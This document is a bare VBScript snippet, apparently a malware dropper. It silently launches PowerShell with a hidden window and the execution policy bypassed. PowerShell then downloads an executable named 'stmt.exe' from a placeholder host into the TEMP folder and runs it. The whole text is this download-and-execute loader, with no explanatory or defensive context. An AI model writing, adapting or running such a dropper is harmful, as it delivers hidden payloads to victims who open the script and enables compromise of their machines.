Set objShell = CreateObject("WScript.Shell")
objShell.Run "powershell.exe -NoProfile -WindowStyle Hidden -ExecutionPolicy Bypass -Command ""(New-Object Net.WebClient).DownloadFile('http://dl.example.invalid/stmt.exe','$env:TEMP\stmt.exe'); Start-Process $env:TEMP\stmt.exe""", 0, False
